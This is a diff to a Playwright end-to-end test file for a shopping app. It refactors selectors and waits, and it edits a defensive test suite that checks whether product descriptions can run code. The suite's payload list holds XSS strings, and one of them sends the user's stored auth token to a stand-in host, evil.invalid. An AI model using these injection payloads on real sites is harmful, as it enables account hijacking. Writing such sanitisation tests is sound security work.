@@ -1,13 +1,14 @@
 import type { Page } from 'playwright-core';
 import { describe, expect, it } from 'vitest';
-import { API_URL, admin, loadingGone, openApp, toastText, waitForRoute, withBrowser } from './harness';
+import { API_URL, admin, atRoute, loadingGone, openApp, STORED, toastText, waitForRoute, withBrowser } from './harness';
+import { twoFramesInPage } from './stack_probe';
 
 withBrowser();
 
 /** A sofa of the demo catalogue that comes with a clip. */
 const VIDEO_GOODS = '侘寂风科技布模块沙发 三人位';
 
-const detail = (page: Page) => page.locator('[data-route="ShopDetailPage"]');
+const detail = (page: Page) => page.locator(atRoute('ShopDetailPage'));
 
 interface Card {
   name: string;
@@ -17,13 +18,13 @@ interface Card {
 /** Searches from the home page and opens the result card with this name (the first card without one). */
 async function openDetail(page: Page, keywords: string, name?: string, loaded = true): Promise<Card> {
   await waitForRoute(page, 'TabNavigator');
-  await page.locator('[data-route="TabNavigator"] button.search-box').first().click();
+  await page.locator(atRoute('TabNavigator', 'button.search-box')).first().click();
   await waitForRoute(page, 'SearchPage');
-  const field = page.locator('[data-route="SearchPage"] input.search-box-input');
+  const field = page.locator(atRoute('SearchPage', 'input.search-box-input'));
   await field.fill(keywords);
   await field.press('Enter');
   await loadingGone(page);
-  const cards = page.locator('[data-route="SearchPage"] .goods-card');
+  const cards = page.locator(atRoute('SearchPage', '.goods-card'));
   const card = name ? cards.filter({ hasText: name }).first() : cards.first();
   await card.waitFor();
   const shown = {
@@ -67,7 +68,8 @@ const topBar = (page: Page) => detail(page).locator('.shop-detail-topbar');
 
 async function scrollTo(page: Page, top: number): Promise<void> {
   await scroller(page).evaluate((el, y) => el.scrollTo({ top: y, behavior: 'instant' }), top);
-  await page.waitForTimeout(100);
+  // The scroll event comes with the next frame; what the page draws from it, with the one after.
+  await page.evaluate(twoFramesInPage);
 }
 
 async function barOpacity(page: Page): Promise<number> {
@@ -227,7 +229,7 @@ describe('the goods description cannot run anything', () => {
     '<p>安全的描述</p>',
     '<script>window.__pwned = "script"; document.title = "pwned";</script>',
     '<img src="x" onerror="window.__pwned = \'onerror\'; document.title = \'pwned\'">',
-    '<img src="https://evil.invalid/p.png" onload="fetch(\'https://evil.invalid/?t=\' + localStorage.getItem(\'quorvane.token\'))">',
+    `<img src="https://evil.invalid/p.png" onload="fetch('https://evil.invalid/?t=' + localStorage.getItem('${STORED.token}'))">`,
     '<svg onload="window.__pwned = \'svg\'"><circle r="4"></circle></svg>',
     "<a href=\"javascript:window.__pwned='link';document.title='pwned'\">点这里</a>",
     '<iframe srcdoc="<script>parent.__pwned = \'frame\'</script>"></iframe>',
